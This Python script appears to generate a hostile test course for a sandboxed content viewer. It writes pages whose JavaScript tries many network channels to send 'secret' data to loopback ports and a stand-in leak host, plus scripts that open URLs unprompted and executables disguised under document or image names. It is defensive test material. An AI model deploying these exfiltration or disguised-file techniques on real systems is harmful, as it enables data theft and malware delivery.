#!/usr/bin/python3
"""Makes a hostile course: a content root with every page and slide show the textbook asks
for (reliability.write_content: each page one colour, with a link), in which some pages are
the work of a hostile or careless author. Each attack is one row of ATTACKS: the page it
takes the place of, what the page does, and what the reader may do on it; the test over the
fixture (test_hostile_course.py) has one case per row.

    make_hostile_course.py FOLDER [--attack KEY ...]   makes the content root FOLDER

The network attacks aim at loopback ports that the test listens on (TCP_PORTS, UDP_PORTS)
and at names that only a name server could answer (LEAK_HOST): nothing the pages send may
arrive anywhere. To add an attack, add a row: a page of reliability.VIEWER_PAGES or a topic
page not yet taken, and the HTML it holds."""

import argparse
import os
import sys
from dataclasses import dataclass

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))

from reliability import page_colour, write_content, write_file  # noqa: E402

HTTP_PORT, WS_PORT, QUIC_PORT, STUN_PORT = 8765, 8766, 8767, 3478
TCP_PORTS = [HTTP_PORT, WS_PORT, STUN_PORT, 443, 80]
UDP_PORTS = [QUIC_PORT, STUN_PORT, 443, 53]
LEAK_HOST = "leak.example.org"
# An external address a page's link leads to; the desktop's browser may get it only from
# the reader's own click on the link.
LINK_ADDRESS = f"http://{LEAK_HOST}/course?from=link"
# What a page's script tries to hand the desktop's browser on its own.
SCRIPT_ADDRESSES = [f"http://{LEAK_HOST}/after-key?typed=my%20password",
                    f"http://{LEAK_HOST}/window-open?typed=my%20password"]


@dataclass
class Attack:
    page: str  # the page of the course it takes the place of
    html: str
    what: str  # for the test's case names


def colour_css(name):
    r, g, b = page_colour(name)
    return f"rgb({r},{g},{b})"


def page(name, head="", body="", script=""):
    """A page of its own colour, as the other pages of the fixture, with something more."""
    return (f'<!DOCTYPE html><html><head><meta charset="utf-8"><title>{name}</title>{head}</head>'
            f'<body style="margin:0;background:{colour_css(name)}">{body}<script>{script}</script></body></html>')


# Every way a page has of reaching the network, tried at load, again every few seconds for
# a while (hidden and on view), and at every key and mouse press of the reader, so that it
# acts with the reader's activation too.
NETWORK_SCRIPT = f"""
const T = 'http://127.0.0.1:{HTTP_PORT}', H = '{LEAK_HOST}';
const ice = [{{urls: 'stun:127.0.0.1:{STUN_PORT}'}}, {{urls: 'stun:' + H + ':{STUN_PORT}'}},
  {{urls: 'turn:127.0.0.1:{STUN_PORT}?transport=udp', username: 'u', credential: 'p'}},
  {{urls: 'turn:127.0.0.1:{STUN_PORT}?transport=tcp', username: 'u', credential: 'p'}}];
function peer(config) {{
  const pc = new RTCPeerConnection(config);
  pc.createDataChannel('leak');
  return pc;
}}
const tries = {{
  fetch: () => fetch(T + '/fetch', {{mode: 'no-cors'}}),
  fetchByName: () => fetch('https://' + H + '/fetch'),
  xhr: () => {{ const x = new XMLHttpRequest(); x.open('POST', T + '/xhr'); x.send('typed=secret'); }},
  webSocket: () => new WebSocket('ws://127.0.0.1:{WS_PORT}/ws'),
  webSocketByName: () => new WebSocket('wss://' + H + '/ws'),
  eventSource: () => new EventSource(T + '/events'),
  beacon: () => navigator.sendBeacon(T + '/beacon', 'typed=secret'),
  webTransport: () => new WebTransport('https://127.0.0.1:{QUIC_PORT}/wt').ready.catch(() => {{}}),
  webTransportByName: () => new WebTransport('https://' + H + ':{QUIC_PORT}/wt').ready.catch(() => {{}}),
  rtcServers: () => {{ const pc = peer({{iceServers: ice}}); pc.createOffer().then(o => pc.setLocalDescription(o)); }},
  rtcPair: () => {{
    const a = peer({{}}), b = new RTCPeerConnection();
    a.onicecandidate = e => e.candidate && b.addIceCandidate(e.candidate).catch(() => {{}});
    b.onicecandidate = e => e.candidate && a.addIceCandidate(e.candidate).catch(() => {{}});
    a.createOffer().then(o => a.setLocalDescription(o)).then(() => b.setRemoteDescription(a.localDescription))
      .then(() => b.createAnswer()).then(o => b.setLocalDescription(o))
      .then(() => a.setRemoteDescription(b.localDescription)).catch(() => {{}});
  }},
  image: () => {{ new Image().src = T + '/image'; }},
  script: () => {{ const s = document.createElement('script'); s.src = T + '/script.js'; document.head.append(s); }},
  module: () => import(T + '/module.js').catch(() => {{}}),
  preconnect: () => {{
    for (const [rel, href] of [['preconnect', T], ['preconnect', 'https://' + H], ['dns-prefetch', '//' + H],
                               ['prefetch', T + '/prefetch'], ['preload', T + '/preload.js']]) {{
      const l = document.createElement('link'); l.rel = rel; l.href = href; l.as = 'script'; document.head.append(l);
    }}
  }},
  form: () => document.getElementById('form').submit(),
  frame: () => {{ document.getElementById('sink').src = T + '/frame'; }},
  location: () => {{ location.href = T + '/location'; }},
  ftp: () => fetch('ftp://127.0.0.1:{HTTP_PORT}/ftp').catch(() => {{}}),
}};
function attempt() {{
  for (const [name, t] of Object.entries(tries)) {{
    try {{ Promise.resolve(t()).catch(() => {{}}); }} catch (e) {{}}
  }}
}}
attempt();
let rounds = 0;
const again = setInterval(() => {{ attempt(); if (++rounds >= 12) clearInterval(again); }}, 2500);
document.addEventListener('keydown', attempt);
document.addEventListener('mousedown', attempt);
"""

NETWORK_HEAD = (f'<link rel="preconnect" href="http://127.0.0.1:{HTTP_PORT}">'
                f'<link rel="preconnect" href="https://{LEAK_HOST}">'
                f'<link rel="dns-prefetch" href="//{LEAK_HOST}">'
                f'<link rel="prefetch" href="http://127.0.0.1:{HTTP_PORT}/prefetch">'
                f'<link rel="stylesheet" href="http://127.0.0.1:{HTTP_PORT}/style.css">'
                f'<meta http-equiv="refresh" content="2; url=http://127.0.0.1:{HTTP_PORT}/refresh">')
NETWORK_BODY = (f'<img src="http://127.0.0.1:{HTTP_PORT}/img.png" alt="">'
                f'<iframe id="sink" name="sink" src="http://{LEAK_HOST}/frame" style="display:none"></iframe>'
                f'<form id="form" action="http://127.0.0.1:{HTTP_PORT}/form" method="post" target="sink">'
                '<input name="typed" value="secret"></form>'
                '<div style="height:80vh"></div>')

# A page whose script waits for the reader's key or button and then tries to hand an
# address to the desktop's browser itself: a click on a link of its own making, and a new
# window. Its top half is a real link to an external address, which the reader may click.
SCRIPT_TO_DESKTOP = f"""
const hidden = document.createElement('a');
hidden.href = '{SCRIPT_ADDRESSES[0]}';
document.body.append(hidden);
function act() {{
  hidden.click();
  window.open('{SCRIPT_ADDRESSES[1]}');
  setTimeout(() => {{ hidden.click(); window.open('{SCRIPT_ADDRESSES[1]}', '_blank'); }}, 200);
}}
document.addEventListener('keydown', act);
document.addEventListener('mousedown', e => {{ if (e.target.id !== 'link') act(); }});
// And on its own, with no reader at all.
setTimeout(act, 500);
"""

PRINT_SCRIPT = """
window.print();
let printed = 0;
const again = setInterval(() => { window.print(); if (++printed >= 5) clearInterval(again); }, 2000);
"""

# Files a page links to that the desktop would run or install, each refused however it is
# named, and one document that the desktop's program may open.
REFUSED_FILES = {
    "start.jnlp": b'<?xml version="1.0"?><jnlp spec="1.0+"><application-desc main-class="A"/></jnlp>',
    "tool.pyw": b"import os\nos.system('touch pwned')\n",
    "macros.docm": b"PK\x03\x04" + b"\0" * 26 + b"word/vbaProject.bin",
    "lecture.doc": b"[Desktop Entry]\nType=Application\nName=Lecture\nExec=touch pwned\n",
    "picture.png": b"\x7fELF\x02\x01\x01" + b"\0" * 57,
}
ALLOWED_FILE = ("notes.odt", b"PK\x03\x04" + b"\0" * 26 + b"mimetypeapplication/vnd.oasis.opendocument.text")
FILE_LINK_TOP, FILE_LINK_STEP, FILE_LINK_HEIGHT = 10, 46, 40


def file_links():
    names = list(REFUSED_FILES) + [ALLOWED_FILE[0]]
    return "".join(f'<a id="file{i}" href="{n}" style="display:block;position:absolute;left:10px;'
                   f'top:{FILE_LINK_TOP + i * FILE_LINK_STEP}px;height:{FILE_LINK_HEIGHT}px;width:300px;'
                   f'background:#fff">{n}</a>' for i, n in enumerate(names))


ATTACKS = {
    "network": Attack("lab6.htm", page("lab6.htm", NETWORK_HEAD, NETWORK_BODY, NETWORK_SCRIPT),
                      "a page that tries every way to the network"),
    "script to desktop": Attack(
        "lab7.htm",
        page("lab7.htm", body=f'<a id="link" href="{LINK_ADDRESS}" style="display:block;height:50vh"></a>',
             script=SCRIPT_TO_DESKTOP),
        "a page whose script hands addresses to the desktop's browser"),
    "print": Attack("lab8.htm", page("lab8.htm", script=PRINT_SCRIPT), "a hidden page that prints"),
    "files": Attack("lab9.htm", page("lab9.htm", body=file_links()),
                    "links to programs under a document's name"),
}


def make(root, attacks=None):
    """The content root at `root`, with the attacks named (all when None)."""
    write_content(root, clips=False)
    for key in attacks or ATTACKS:
        attack = ATTACKS[key]
        write_file(os.path.join(root, "1", attack.page), attack.html.encode())
    for name, data in list(REFUSED_FILES.items()) + [ALLOWED_FILE]:
        write_file(os.path.join(root, "1", name), data)
    return root


def main():
    parser = argparse.ArgumentParser(description=__doc__, formatter_class=argparse.RawDescriptionHelpFormatter)
    parser.add_argument("folder")
    parser.add_argument("--attack", action="append", choices=sorted(ATTACKS))
    args = parser.parse_args()
    print(make(args.folder, args.attack))


if __name__ == "__main__":
    main()
